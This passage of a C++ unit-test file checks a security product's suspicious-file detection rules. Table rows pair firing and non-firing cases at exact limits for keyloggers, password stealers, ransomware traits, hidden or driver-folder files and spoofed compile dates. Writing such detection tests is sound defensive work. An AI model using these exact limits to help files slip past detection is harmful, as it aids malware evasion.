// The suspicious-file rules as the reputation module runs them: the shipped content loaded
// by the real rules host, attributes from the real data provider host (profile features
// and cloud values from a provider double registered with it, command lines set on the
// process objects), per rule a target that fires and one that does not.
#include <algorithm>
#include <chrono>
#include <map>
#include <memory>
#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "host/loader/loader.h"
#include "host/os/system.h"
#include "host/text/case.h"
#include "host/text/utf.h"
#include "reputation/engine/item_ids.h"
#include "reputation/engine/providers/host/data_provider_host.h"
#include "reputation/engine/rules/rules_host.h"
#include "reputation/engine/rules/tests/rules_test_support.h"
#include "reputation/provider/model/objects/reputation_objects.h"
#include "rules/suspicious/tests/provider_double.h"
#include "testing/testing.h"

namespace {

using namespace Rvn;
using rules_test::TraceLines;
using rules_test::wide;
using suspicious_test::ProviderDouble;

// The rules library that the tests load, with its path supplied by a macro. SetUp looks up an
// exported function in the loaded module.
const std::filesystem::path kContent = RULES_CONTENT;
constexpr QPID kQpid{77, 0, 1234};
constexpr std::uint64_t kDay = 86400;
// A value the provider double leaves out.
constexpr std::uint64_t kAbsent = ~0ull;

// Read from the system clock at each call, so two calls in one test can differ by a second or
// more. Cases that need two times a fixed distance apart derive both from one call.
std::uint64_t now_seconds() {
    return static_cast<std::uint64_t>(
        std::chrono::duration_cast<std::chrono::seconds>(std::chrono::system_clock::now().time_since_epoch()).count());
}
// Seconds since 1970 and file times (100-ns units since 1601) `days` whole days and an
// hour before now (negative: after now, less an hour).
std::uint64_t seconds_days_ago(std::int64_t days) {
    // The sum is done signed so that negative days work: -31 gives now plus 2,678,400 minus 3,600
    // seconds, or 30 days and 23 hours ahead. The extra hour keeps a value clear of a whole-day
    // limit while the test runs.
    return static_cast<std::uint64_t>(static_cast<std::int64_t>(now_seconds()) - days * 86400 - 3600);
}
// 11,644,473,600 seconds lie between 1601 and 1970. They are added before scaling to 100-ns units,
// so Unix time 0 becomes 116444736000000000.
std::uint64_t file_time_days_ago(std::int64_t days) { return (seconds_days_ago(days) + 11644473600ull) * 10000000ull; }

using Values = std::map<std::uint32_t, std::uint64_t>;

// One row of a test table, filled by position, so a row that needs a late field has to spell out
// those before it. result holds the rule's raw bits: 1 is no verdict, 4 a verdict, and 0x200 is
// added for a missing attribute, so 513 is 1 plus 0x200 and 516 is 4 plus 0x200.
struct Case {
    const char* what;
    std::uint32_t rule;
    std::uint32_t event;
    std::u16string path;  // the target file (or the created process's image)
    Values values;        // the target's attributes through the provider double
    std::uint32_t result;
    const char* line = "";  // a content line the run logs
    std::uint16_t reputation = 0;  // the verdict's reputation, when the rule computes it
    // Command-line rules: the created process's command line and its creator.
    std::u16string command_line = {};
    // This default is an ordinary program in a plain folder. Rows about a shell or an installer as
    // creator replace it.
    std::u16string actor = u"D:\\TOOLS\\PARENT.EXE";
    // 0 leaves the creator's reputation unset instead of storing a zero.
    std::uint16_t actor_reputation = 0;
};

// Loads the content anew for each test and offers check, which runs one Case twice: once straight
// through the rule, for its result bits and log lines, and once through the manager, for what the
// event as a whole reports. Both runs build their own objects from target_of and actor_of.
class Suspicious : public ::testing::Test {
protected:
    // The assertions are fatal because the later steps use what the earlier ones produce: without
    // a loaded module there is no GetInterface, and without that no rules pointer for check.
    void SetUp() override {
        provider.register_with(*providers);
        ASSERT_TRUE(provider.registered);
        // check later asks for a rule's state at this same level, so the two have to be changed
        // together.
        manager.SetSecurityLevel(SECURITY_LEVEL_DEFAULT);
        ASSERT_EQ(manager.Initialize(wide(kContent), 1, 214, FivePartVersion{{2, 1, 4, 1590, 1}}, FivePartVersion{},
                                     providers),
                  0u);
        // GetProcAddress returns an untyped function pointer, so this cast is the only statement
        // of the signature here. It has to agree with what the content exports.
        auto get = reinterpret_cast<std::uint32_t (*)(void**, const char*)>(
            GetProcAddress(manager.content_module(), "GetInterface"));
        ASSERT_NE(get, nullptr);
        void* out = nullptr;
        ASSERT_EQ(get(&out, "IRvnRules2"), 0u);
        rules = static_cast<IRvnRules2*>(out);
    }

    // A file, or for a command line a process whose image it is, with the case's values.
    IRvnBaseObject* target_of(const Case& c, std::vector<std::unique_ptr<IRvnBaseObject>>& keep) {
        // keep owns what this returns. Growing that vector moves the unique_ptrs but not the
        // objects, so raw pointers handed out earlier stay valid until keep goes out of scope.
        auto file = std::make_unique<RvnFileObject>(c.path.c_str(), nullptr, 0, kQpid);
        // Cases start with network status 1, so that only rows about connectivity need to mention
        // it. A row can replace the value, or remove it with kAbsent.
        Values values = {{RVN_ITEM_ID_ZTK_NETWORK_STATUS, 1}};
        // kAbsent has to erase and not merely skip, or the default status above would remain.
        // Other large values pass through: ~1ull and ~3ull in the tables are real attribute
        // values.
        for (const auto& [id, value] : c.values) {
            if (value == kAbsent)
                values.erase(id);
            else
                values[id] = value;
        }
        // Keyed by the file's address. Moving the unique_ptr into a process below does not change
        // that address, so the entry still belongs to the process's image.
        provider.set(file.get(), values);
        // An empty command line selects the plain file target, so a row cannot ask for a process
        // whose command line is empty.
        if (c.command_line.empty()) {
            keep.push_back(std::move(file));
            return keep.back().get();
        }
        auto process = std::make_unique<RvnProcessObject>(kQpid, kQpid, std::move(file), nullptr, nullptr, 0);
        RvnItem line;
        line.id = RVN_ITEM_ID_PROCESS_COMMAND_LINE;
        line.value.set_wstring(c.command_line.c_str());
        // Set directly on the process, because the provider double answers for file objects and
        // does not announce this id.
        process->SetAttribute(line);
        keep.push_back(std::move(process));
        return keep.back().get();
    }
    // The actor is a process even when the target is a plain file. It goes into the same keep
    // vector, so both live equally long.
    IRvnBaseObject* actor_of(const Case& c, std::vector<std::unique_ptr<IRvnBaseObject>>& keep) {
        auto image = std::make_unique<RvnFileObject>(c.actor.c_str(), nullptr, 0, kQpid);
        keep.push_back(std::make_unique<RvnProcessObject>(kQpid, kQpid, std::move(image), nullptr, nullptr, 0));
        if (c.actor_reputation) keep.back()->SetReputation(c.actor_reputation);
        return keep.back().get();
    }

    // The rule's own result bits, run through the real host; then the whole event through
    // ExecuteRules with every other rule of the family disabled.
    void check(const Case& c) {
        // A failure inside the shared code below would otherwise not tell which row of the table
        // caused it.
        SCOPED_TRACE(c.what);
        IRvnRule* rule = rules->GetRule(c.rule);
        ASSERT_NE(rule, nullptr);
        const std::uint16_t reputation = c.reputation;
        {
            // Scoped to the direct run, so that the lines counted here come from one execution and
            // not from the event run further down, which logs the same rule again.
            TraceLines lines;
            std::vector<std::unique_ptr<IRvnBaseObject>> keep;
            IRvnBaseObject* actor = actor_of(c, keep);
            IRvnBaseObject* target = target_of(c, keep);
            RuleRunRecord record{};
            record.event_id = c.event;
            RuleEventContext context{};
            context.runRecord = &record;
            // Runs the rule without the manager's choice of rules, so a rule in trial shows its
            // own result bits here just like one that is on.
            EXPECT_EQ(rule->Execute(&manager, &context, c.event, actor, target), c.result);
            if (*c.line) EXPECT_EQ(TraceLines::count(c.line), 1) << c.line;
            // The verdict bit is tested alone because a verdict can carry the missing bit too, as
            // 0x204 does.
            if (c.result & RULE_RESULT_VERDICT) {
                EXPECT_EQ(context.decidingRuleId, c.rule);
                // A reputation of 0 in the row means the row makes no claim about it.
                if (reputation) EXPECT_EQ(target->GetReputation(), reputation);
                EXPECT_EQ(TraceLines::count(host::text::to_utf8(rule->GetName()) + " : finalized"), 1);
            } else {
                // A rule that reaches no verdict must leave the target's reputation unset.
                EXPECT_EQ(target->GetReputation(), 0);
            }
        }
        // Fresh objects are needed: a verdict in the first run has already put a reputation on the
        // earlier target, which would hide what this run does.
        std::vector<std::unique_ptr<IRvnBaseObject>> keep;
        IRvnBaseObject* actor = actor_of(c, keep);
        IRvnBaseObject* target = target_of(c, keep);
        RuleNumberSet others;
        // Disabled rules are named by number, the low 16 bits of the id. For 524527 that is 239,
        // so 239 is the one number from 1 to 1023 left out of the set.
        for (std::uint32_t n = 1; n < 1024; ++n)
            if (n != (c.rule & 0xFFFF)) others.insert(n);
        RuleRunRecord record{};
        record.event_id = c.event;
        std::vector<BetaRuleRecord> trials;
        ASSERT_EQ(manager.ExecuteRules(record, c.event, actor, target, others, {}, {}, trials), 0u);
        // The expectations below follow the state the content gives the rule, so moving a rule
        // between trial and on needs no change in the tables.
        const std::uint32_t state = rule->GetState(c.event, SECURITY_LEVEL_DEFAULT);
        const bool fires = (c.result & RULE_RESULT_VERDICT) != 0;
        // Beta rules of the event run as trials whatever the disabled list says.
        std::vector<BetaRuleRecord> own;
        // Trials of other rules may be in the list in spite of the disabled set, so only this
        // rule's records are counted.
        for (const BetaRuleRecord& t : trials)
            if (t.rule_id == c.rule) own.push_back(t);
        if (state == RULE_STATE_ON) {
            // A rule that is on reports through the run record and must not appear as a trial as
            // well.
            EXPECT_TRUE(own.empty());
            EXPECT_EQ(record.rule_id, fires ? c.rule : 0u);
            if (fires && reputation) EXPECT_EQ(target->GetReputation(), reputation);
        } else {
            // A trial only records its verdict: the target ends as it began.
            EXPECT_EQ(record.rule_id, 0u);
            EXPECT_EQ(target->GetReputation(), 0);
            // Fatal, because own[0] is read next and an empty list would make that an invalid
            // access.
            ASSERT_EQ(own.size(), fires ? 1u : 0u);
            if (fires) {
                // The record tells beta rules from rules in another trial state: 1 for beta, 0
                // otherwise.
                EXPECT_EQ(own[0].beta, state == RULE_STATE_BETA ? 1 : 0);
                if (reputation) EXPECT_EQ(own[0].reputation, reputation);
            }
        }
    }

    // Members are destroyed in reverse order, so declared first this goes last, after the manager
    // and the providers have shut down.
    halvo::testing::PrivateRoot root;
    std::shared_ptr<CRvnDataProviderHost> providers = std::make_shared<CRvnDataProviderHost>();
    // Declared after the host and before the manager. The manager, whose rules can trigger the
    // callback, is therefore destroyed first, while the double and the host it registered with
    // still exist.
    ProviderDouble provider;
    RvnEventManager manager;
    // Not owned. It comes from the module the manager loaded, so it is to be used only while the
    // manager lives.
    IRvnRules2* rules = nullptr;
};

}  // namespace

namespace {

// Rule ids.
constexpr std::uint32_t kCmdThreat = 524527, kCmdThreatInEval = 393459, kCmdThreatInBeta = 327922,
                        kDetectEncoded = 131328, kRecycleBin = 131279, kRoaming = 65744, kRevokedCert = 196845,
                        kRoamingPws = 65753, kHiddenSystem = 196817, kParentIsDirty = 65747, kInDrivers = 196827,
                        kKeylogger = 131294, kVrdDirty = 65770, kNwqDirty = 65787, kCxqDirty = 131324,
                        kRansomware = 65776, kWeakKtn = 65771, kDateNotPacked = 131277, kDatePacked = 65742,
                        kParentIsCmd = 65748, kSectionPacked = 65749, kSectionKeyLog = 65750, kLargePws = 196823,
                        kMediumPws = 65752, kSpoofAge = 65754, kSectionFresh = 65756, kLowPrevV3 = 131318,
                        kLowPrevV2 = 196849, kLowPrev = 327901, kLowPrevKol = 131308, kUnknownUrl = 131305,
                        kKtnLowAgePrev = 65780;

// The event is part of a row because a rule's state is asked for per event. kCreated goes with the
// command-line rows, whose target is a created process and not a file.
constexpr std::uint32_t kLoad = RVN_EVENT_LOAD_LIBRARY_PRE, kCreate = RVN_EVENT_CREATE_PROCESS_PRE,
                        kCreated = RVN_EVENT_CREATE_PROCESS_POST;

// Attribute ids, short.
constexpr std::uint32_t SM = RVN_ITEM_ID_PROFILE_FEATURE_STATIC_MASK, EM = RVN_ITEM_ID_PROFILE_FEATURE_ENVIRONMENT_MASK,
                        API = RVN_ITEM_ID_PROFILE_FEATURE_API_USAGE, PK = RVN_ITEM_ID_PROFILE_FEATURE_PACKED_HEURISTIC,
                        FA = RVN_ITEM_ID_PROFILE_FEATURE_FILE_ATTRIBUTES, SZ = RVN_ITEM_ID_PROFILE_FEATURE_FILE_SIZE,
                        LM = RVN_ITEM_ID_PROFILE_FEATURE_LOCATION_MASK, PM = RVN_ITEM_ID_PROFILE_FEATURE_PROCESS_MASK,
                        CT = RVN_ITEM_ID_PROFILE_FEATURE_FILE_CREATE_TIME, PE = RVN_ITEM_ID_PROFILE_FEATURE_FILE_PE_TIME,
                        AD = RVN_ITEM_ID_PROFILE_FEATURE_APPENDED_DATA_SIZE, SB = RVN_ITEM_ID_FILE_SIGNED_BITS,
                        CR = RVN_ITEM_ID_FILE_CERT_EFFECTIVE_REPUTATION, ST = RVN_ITEM_ID_ZTK_NETWORK_STATUS,
                        ES = RVN_ITEM_ID_ENTERPRISE_SIZE, FS = RVN_ITEM_ID_FILE_PREVALANCE_FSEEN,
                        PP = RVN_ITEM_ID_FILE_PREVALANCE_PPREV, PL = RVN_ITEM_ID_PARENT_LOCAL_REPUTATION;

// A neutral path: its folder, DATA, is none of those the profile rules look for, so rows using it
// depend on their attribute values.
const std::u16string kDll = u"D:\\DATA\\LIB.DLL";
// In upper case, like the other paths here, since rules such as the unpacked compile-date one
// compare folder names exactly.
const std::u16string kDownload = u"D:\\USERS\\A\\DOWNLOADS\\X.EXE";
const std::u16string kRoamingFile = u"D:\\USERS\\A\\APPDATA\\ROAMING\\X.EXE";

// Builds a path below this machine's own system folder, which a fixed string could not do, as
// drive and folder name vary. rest has to begin with a backslash and be in upper case already,
// because only the folder part is converted.
std::u16string driver_path(const char16_t* rest) {
    char16_t folder[260] = {};
    const DWORD n = ExpandEnvironmentStringsW(u"%SystemRoot%", folder, 260);
    // A non-fatal check, because fatal assertions need a function that returns void.
    EXPECT_GT(n, 0u);
    return host::text::to_upper(std::u16string(folder)) + rest;
}

TEST_F(Suspicious, CloudSandboxAndSectionRules) {
    // Both carry the extra hour: 30 days and an hour must still count as 30 days for the
    // fresh-section row, while 31 days and an hour must not.
    const std::uint64_t age30 = file_time_days_ago(30), age31 = file_time_days_ago(31);
    // Most rows come in pairs around a limit: cloud and gateway values of 15 give a verdict and 16
    // do not, a file seen on 2 systems does and on 3 does not, 1048576 bytes do and 1048577 do
    // not. The heuristic 0x8000000000000008 ends in 8 but is negative as a signed 64-bit number,
    // so it must not pass as 8.
    const Case cases[] = {
        {"cloud detection 15", kCxqDirty, kLoad, kDll, {{RVN_ITEM_ID_CXQ_FILE_REPUTATION, 15}}, 4,
         "Rule: Identify files that Cxq reports as suspicious (131324) : Cxq File Reputation 15", 15},
        {"cloud detection 65537 is 1", kCxqDirty, kLoad, kDll, {{RVN_ITEM_ID_CXQ_FILE_REPUTATION, 65537}}, 4, "", 15},
        {"cloud detection 16", kCxqDirty, kLoad, kDll, {{RVN_ITEM_ID_CXQ_FILE_REPUTATION, 16}}, 1,
         "Cxq File Reputation 16"},
        {"cloud detection without its server", kCxqDirty, kLoad, kDll,
         {{RVN_ITEM_ID_CXQ_FILE_REPUTATION, 1}, {ST, 2}}, 0x401,
         "Rule: Identify files that Cxq reports as suspicious (131324) exiting from connectivityLevel:2 "},
        {"sandbox 1", kVrdDirty, kLoad, kDll, {{RVN_ITEM_ID_VRD_REPUTATION, 1}}, 4, "", 15},
        {"sandbox 0", kVrdDirty, kLoad, kDll, {{RVN_ITEM_ID_VRD_REPUTATION, 0}}, 1},
        {"sandbox missing", kVrdDirty, kLoad, kDll, {}, 513,
         "Rule: Identify files that Vrd reports as suspicious : missing attr: RVN_ITEM_ID_VRD_REPUTATION"},
        {"gateway 15", kNwqDirty, kLoad, kDll, {{RVN_ITEM_ID_NWQ_FILE_REPUTATION, 15}}, 4, "Nwq File Reputation 15", 15},
        {"gateway 16", kNwqDirty, kLoad, kDll, {{RVN_ITEM_ID_NWQ_FILE_REPUTATION, 16}}, 1, "Nwq File Reputation 16"},
        {"less conclusive, new and rare", kKtnLowAgePrev, kLoad, kDll,
         {{RVN_ITEM_ID_KTN_FILE_REPUTATION, 30}, {RVN_ITEM_ID_KTN_FILE_REPUTATION_ORIGINAL_RESPONSE, 272},
          {SZ, 1048576}, {FS, seconds_days_ago(2)}, {PP, 2}},
         4, "", 15},
        {"less conclusive, seen on 3", kKtnLowAgePrev, kLoad, kDll,
         {{RVN_ITEM_ID_KTN_FILE_REPUTATION, 30}, {RVN_ITEM_ID_KTN_FILE_REPUTATION_ORIGINAL_RESPONSE, 16},
          {SZ, 1048576}, {FS, seconds_days_ago(2)}, {PP, 3}},
         1, "(65780) : Age/Prev failed"},
        {"less conclusive, 1 MiB and a byte", kKtnLowAgePrev, kLoad, kDll,
         {{RVN_ITEM_ID_KTN_FILE_REPUTATION, 30}, {RVN_ITEM_ID_KTN_FILE_REPUTATION_ORIGINAL_RESPONSE, 16},
          {SZ, 1048577}},
         1},
        {"fresh section 30 days", kSectionFresh, kLoad, kDll, {{CT, age30}, {SM, 0x4008}, {EM, 0x10000}}, 4, "", 30},
        {"fresh section 31 days", kSectionFresh, kLoad, kDll, {{CT, age31}, {SM, 0x4008}, {EM, 0x10000}}, 1},
        {"fresh section of unknown age", kSectionFresh, kLoad, kDll, {{SM, 0x4008}, {EM, 0x10000}}, 513},
        {"key logger section", kSectionKeyLog, kLoad, kDll, {{SM, 0x88}, {API, 0x101}}, 4,
         "Rule: Identify a suspicious keylogger : setting rep", 30},
        {"key logger section, API 0x100", kSectionKeyLog, kLoad, kDll, {{SM, 0x88}, {API, 0x100}}, 1},
        // Online (status 2) the mandatory cloud rule ends the run unless the cloud answered.
        {"packed section", kSectionPacked, kLoad, kDll, {{ST, 2}, {SM, 0x8}, {PK, 8}, {RVN_ITEM_ID_KTN_FILE_REPUTATION, 50}},
         4, "Ktn/Qrx connectivity ok", 30},
        {"packed section, negative heuristic", kSectionPacked, kLoad, kDll,
         {{ST, 2}, {SM, 0x8}, {PK, 0x8000000000000008ull}}, 1},
        {"packed section offline", kSectionPacked, kLoad, kDll, {{ST, 3}, {SM, 0x8}, {PK, 8}}, 1,
         "Ktn/Qrx connectivity NOT ok"},
        {"packed section, no status", kSectionPacked, kLoad, kDll, {{ST, kAbsent}, {SM, 0x8}, {PK, 8}}, 0x601,
         "Rule: Identify a file as suspicious based on how it is packed : missing attr"},
    };
    for (const Case& c : cases) check(c);
}

TEST_F(Suspicious, HiddenAndDriverFolderRules) {
    // The folder has to be the real one of the machine for the drivers rows to match, hence the
    // call instead of a literal.
    const std::u16string driver = driver_path(u"\\SYSTEM32\\DRIVERS\\X.EXE");
    // File attributes 6 are 0x2 and 0x4 together and give a verdict, while 2 alone does not.
    // Static 0x900 is 0x800 and 0x100, and 0x800 alone fails in the same way. With the signed bits
    // missing the hidden-file rule still decides, and the result becomes 516, the verdict 4 plus
    // 0x200.
    const Case cases[] = {
        {"hidden system library", kHiddenSystem, kLoad, kDll, {{FA, 6}, {SB, 0}}, 4,
         "Rule: Identify suspicious files that are hidden from the user : setting rep", 15},
        {"mail program left alone", kHiddenSystem, kLoad, u"D:\\PROGRAM FILES\\WINDOWS MAIL\\WINMAIL.EXE",
         {{FA, 6}, {SB, 0}}, 1, "Winmail found. Exiting early"},
        {"hidden system key file", kHiddenSystem, kLoad, u"D:\\DATA\\A.KEY", {{FA, 6}, {SB, 0}}, 1},
        {"hidden, not system", kHiddenSystem, kLoad, kDll, {{FA, 2}, {SB, 0}}, 1},
        {"signed, good certificate", kHiddenSystem, kLoad, kDll, {{FA, 6}, {SB, 1}, {CR, 70}}, 1,
         "Rule: HiddenSystem : File is signed, cert rep is UNKNOWN or better. Recommend whitelist"},
        {"signed, poor certificate", kHiddenSystem, kLoad, kDll, {{FA, 6}, {SB, 1}, {CR, 30}}, 4, "", 15},
        {"signed bits missing", kHiddenSystem, kLoad, kDll, {{FA, 6}}, 516,
         "Rule: Identify suspicious files that are hidden from the user : missing optional attr: "
         "RVN_ITEM_ID_FILE_SIGNED_BITS",
         15},
        {"in the drivers folder", kInDrivers, kCreate, driver, {{SM, 0x900}, {EM, 0x80000}, {CR, 30}}, 4, "", 15},
        {"in the drivers folder, static 0x80", kInDrivers, kCreate, driver_path(u"\\SYSWOW64\\DRIVERS\\X.DLL"),
         {{SM, 0x80}, {EM, 0}, {CR, 30}}, 4, "", 15},
        {"in the drivers folder, static 0x800", kInDrivers, kCreate, driver, {{SM, 0x800}, {EM, 0x80000}, {CR, 30}}, 1},
        {"below the drivers folder", kInDrivers, kCreate, driver_path(u"\\SYSTEM32\\DRIVERS\\ETC\\X.EXE"),
         {{SM, 0x900}, {EM, 0x80000}, {CR, 30}}, 1},
        {"in system32", kInDrivers, kCreate, driver_path(u"\\SYSTEM32\\X.EXE"), {{SM, 0x900}, {EM, 0x80000}}, 1},
    };
    for (const Case& c : cases) check(c);
}

TEST_F(Suspicious, OriginAndLocationRules) {
    // Neighbouring rows differ in one input, so a changed answer points at that input: parent
    // reputation 15 against 16 and 50 against 51, server reputation 49 against 50. The row below
    // ROAMING with its API mask unread expects 1 and not 513, since that rule looks at the folder
    // first.
    const Case cases[] = {
        {"recycle bin", kRecycleBin, kLoad, u"D:\\$RECYCLE.BIN\\S-1-5-21\\A.EXE", {}, 4, "", 15},
        {"not the recycle bin", kRecycleBin, kLoad, kDll, {}, 1},
        {"roaming", kRoaming, kLoad, kRoamingFile, {{LM, 0x100}}, 4, "", 15},
        {"below roaming", kRoaming, kLoad, u"D:\\USERS\\A\\APPDATA\\ROAMING\\SUB\\X.EXE", {{LM, 0x100}}, 1},
        {"roaming without the bit", kRoaming, kLoad, kRoamingFile, {{LM, 0}}, 1},
        {"roaming password stealer", kRoamingPws, kLoad, kRoamingFile, {{API, 0x320}}, 4, "", 15},
        {"roaming, API 0x300", kRoamingPws, kLoad, kRoamingFile, {{API, 0x300}}, 1},
        {"below roaming, API unread", kRoamingPws, kLoad, u"D:\\USERS\\A\\APPDATA\\ROAMING\\SUB\\X.EXE", {}, 1},
        {"dirty parent", kParentIsDirty, kLoad, kDll, {{PL, 15}}, 4, "", 15},
        {"parent 16", kParentIsDirty, kLoad, kDll, {{PL, 16}}, 1},
        {"shell parent 50", kParentIsCmd, kLoad, kDll, {{PM, 1}, {EM, 0x200}, {PL, 50}}, 4, "", 30},
        {"shell parent 51", kParentIsCmd, kLoad, kDll, {{PM, 1}, {EM, 0x200}, {PL, 51}}, 1},
        {"unknown URL never judges", kUnknownUrl, kLoad, kDll, {{SM, ~1ull}}, 1},
        {"revoked, new, small enterprise", kRevokedCert, kLoad, kDll,
         {{RVN_ITEM_ID_KTN_CERTIFICATE_REVOKED, 1}, {SM, 0x40000}, {ES, 199}, {CT, file_time_days_ago(5)}}, 4, "", 15},
        {"revoked, enterprise size unknown offline", kRevokedCert, kLoad, kDll,
         {{RVN_ITEM_ID_KTN_CERTIFICATE_REVOKED, 1}, {SM, 0x40000}, {ST, 3}}, 0x601,
         "Failed to get RVN_ITEM_ID_ENTERPRISE_SIZE (offline)"},
        {"not revoked", kRevokedCert, kLoad, kDll, {{RVN_ITEM_ID_KTN_CERTIFICATE_REVOKED, 0}}, 1},
        {"weak server reputation of a download", kWeakKtn, kLoad, kDll,
         {{FS, seconds_days_ago(30)}, {PP, 1000}, {RVN_ITEM_ID_PARENT_IS_INTERNET_FACING_PROCESS, 1}, {SB, 0},
          {RVN_ITEM_ID_ZTK_REPUTATION, 49}},
         4, "", 30},
        {"server reputation 50", kWeakKtn, kLoad, kDll,
         {{FS, seconds_days_ago(30)}, {PP, 1000}, {RVN_ITEM_ID_PARENT_IS_INTERNET_FACING_PROCESS, 1}, {SB, 0},
          {RVN_ITEM_ID_ZTK_REPUTATION, 50}},
         1},
        {"download, signed bits missing", kWeakKtn, kLoad, kDll,
         {{FS, seconds_days_ago(30)}, {PP, 1000}, {RVN_ITEM_ID_PARENT_IS_INTERNET_FACING_PROCESS, 1},
          {RVN_ITEM_ID_ZTK_REPUTATION, 10}},
         0x204, "", 30},
    };
    for (const Case& c : cases) check(c);
}

TEST_F(Suspicious, ProfileRules) {
    // One creation time shared by the rows that compare dates. Taking the clock twice could shift
    // a difference that has to be exact to the second.
    const std::uint64_t created = file_time_days_ago(10);
    // 432,000 seconds in 100-ns units, or 4,320,000,000,000, ready to be added to a file time.
    const std::uint64_t five_days = 5 * kDay * 10000000ull;
    // Passes the whole key logger rule with several values right at their limits: 2 sections where
    // 3 fail, 31 imports where 32 fail, and an environment mask of 0x210000 made of the two bits
    // the rule asks for.
    const Values keylogger = {{RVN_ITEM_ID_PROFILE_FEATURE_ADD_REMOVE_PROGRAMS, 0},
                              {RVN_ITEM_ID_PROFILE_FEATURE_NUMBER_OF_SECTIONS, 2},
                              {RVN_ITEM_ID_PROFILE_FEATURE_NUMBER_OF_FUNCTION_IMPORTS, 31},
                              {RVN_ITEM_ID_PROFILE_FEATURE_FILE_REGISTERED_AS_A_SERVICE, 0},
                              {CT, file_time_days_ago(4)},
                              {LM, 0x8},
                              {SM, 0x4},
                              {API, 0x200},
                              {EM, 0x210000}};
    // Takes the base table by value, so the shared one stays as it is for the next row. A listed
    // id is replaced or added; to drop one, a row gives kAbsent, which target_of later turns into
    // an erase.
    auto with = [](Values v, std::initializer_list<std::pair<const std::uint32_t, std::uint64_t>> more) {
        for (const auto& [id, value] : more) v[id] = value;
        return v;
    };
    // The size is one byte over 1 MiB. The location mask has bit 0x8 but nothing in its upper
    // half, so the single change to 0x100000008 in a row below is what stops the rule.
    const Values large = {{CR, 30}, {RVN_ITEM_ID_PROFILE_FEATURE_INSTALLERTYPE, 0}, {SM, 0x1}, {API, 0x300},
                          {SZ, 0x100001}, {LM, 0x8}};
    // The compile time is 5 days and one second after creation, the smallest gap that counts, as
    // 10,000,000 units make a second. API bit 0x20 is the one suspicious trait; the other values
    // are 0.
    const Values spoof = {{CT, created}, {PE, created + five_days + 10000000}, {EM, 0x100000}, {SM, 0}, {API, 0x20},
                          {FA, 0}, {PK, 0}, {SB, 0}};
    // Directly below the folder, and so outside the depths the age rule leaves alone. The deeper
    // path in the table is inside them.
    const std::u16string programdata = u"D:\\PROGRAMDATA\\X.EXE";
    // The rows change a passing base in one place, so a rule that drops a test fails exactly the
    // row for it. A compile time of 0 appears with both date rules: heuristic 0 fires the unpacked
    // one, 8 silences that and fires the packed one.
    const Case cases[] = {
        {"key logger", kKeylogger, kLoad, kDll, keylogger, 4, "", 15},
        {"key logger with 3 sections", kKeylogger, kLoad, kDll,
         with(keylogger, {{RVN_ITEM_ID_PROFILE_FEATURE_NUMBER_OF_SECTIONS, 3}}), 1},
        {"key logger 5 days old", kKeylogger, kLoad, kDll, with(keylogger, {{CT, file_time_days_ago(5)}}), 1},
        {"key logger without programs entry", kKeylogger, kLoad, kDll,
         with(keylogger, {{RVN_ITEM_ID_PROFILE_FEATURE_ADD_REMOVE_PROGRAMS, kAbsent}}), 513,
         "Rule: Identify a suspicious keylogger hiding as an installed program : missing attr: "
         "RVN_ITEM_ID_PROFILE_FEATURE_ADD_REMOVE_PROGRAMS"},
        {"large password stealer", kLargePws, kLoad, kDll, large, 4, "", 30},
        {"large password stealer of 1 MiB", kLargePws, kLoad, kDll, with(large, {{SZ, 0x100000}}), 1},
        {"large, location bit 32", kLargePws, kLoad, kDll, with(large, {{LM, 0x100000008ull}}), 1},
        {"large, certificate 51", kLargePws, kLoad, kDll, with(large, {{CR, 51}}), 1},
        {"large, certificate unreadable", kLargePws, kLoad, kDll, with(large, {{CR, kAbsent}}), 0x204, "", 30},
        {"medium password stealer", kMediumPws, kLoad, kDll,
         {{SB, 0}, {SM, 0x5}, {API, 0x320}, {SZ, 10241}, {PK, 0}}, 4, "", 30},
        {"medium of 10240 bytes", kMediumPws, kLoad, kDll, {{SB, 0}, {SM, 0x5}, {API, 0x320}, {SZ, 10240}, {PK, 0}}, 1},
        {"compiled 31 days ahead", kDateNotPacked, kLoad, u"D:\\USERS\\A\\TEMP\\X.EXE",
         {{CR, 30}, {PK, 7}, {PE, file_time_days_ago(-31)}}, 4, "", 30},
        {"compiled 29 days ahead", kDateNotPacked, kLoad, u"D:\\USERS\\A\\TEMP\\X.EXE",
         {{CR, 30}, {PK, 7}, {PE, file_time_days_ago(-29)}}, 1},
        {"compiled at time 0", kDateNotPacked, kLoad, u"D:\\USERS\\A\\DOWNLOADS\\X.EXE", {{CR, 30}, {PK, 0}, {PE, 0}},
         4, "", 30},
        {"compiled long ago, packed", kDateNotPacked, kLoad, u"D:\\USERS\\A\\TEMP\\X.EXE",
         {{CR, 30}, {PK, 8}, {PE, 0}}, 1},
        {"packed with no time stamp", kDatePacked, kLoad, kDll, {{SB, 0}, {PE, 0}, {PK, 8}}, 4, "", 30},
        {"packed with a time stamp", kDatePacked, kLoad, kDll, {{SB, 0}, {PE, created}, {PK, 8}}, 1},
        {"age spoofed", kSpoofAge, kLoad, programdata, spoof, 4, "", 30},
        {"compiled exactly 5 days after", kSpoofAge, kLoad, programdata, with(spoof, {{PE, created + five_days}}), 1},
        {"deep below program data", kSpoofAge, kLoad, u"D:\\PROGRAMDATA\\A\\B\\D\\X.EXE", spoof, 1},
        {"ransomware traits", kRansomware, kCreate, kDll,
         {{SM, 0}, {LM, 0}, {FA, 0x2000}, {PM, 0}, {EM, 0}, {SZ, 20001}}, 4, "", 30},
        {"ransomware traits, 20000 bytes", kRansomware, kCreate, kDll,
         {{SM, 0}, {LM, 0}, {FA, 0x2000}, {PM, 0}, {EM, 0}, {SZ, 20000}}, 1},
        {"ransomware traits, location 0x100", kRansomware, kCreate, kDll,
         {{SM, 0}, {LM, 0x100}, {FA, 0x2000}, {PM, 0}, {EM, 0}, {SZ, 20001}}, 1},
    };
    for (const Case& c : cases) check(c);
}

TEST_F(Suspicious, LowPrevalenceRules) {
    // Passes the first low-prevalence rule at its limits: 8 days where 9 fail and an enterprise
    // size of 100 where 99 fails. Static 0x80 is the trait that carries it, as the row that clears
    // the mask fails on attributes.
    const Values first = {{CR, 30}, {SM, 0x80}, {API, 0}, {PK, 0}, {EM, 0}, {CT, file_time_days_ago(8)}, {ES, 100}};
    // Changes a copy, so the four base tables below can be reused by many rows.
    auto with = [](Values v, std::initializer_list<std::pair<const std::uint32_t, std::uint64_t>> more) {
        for (const auto& [id, value] : more) v[id] = value;
        return v;
    };
    // At the limits again: the rule expects a verdict for a file seen on 3 systems and none for 4.
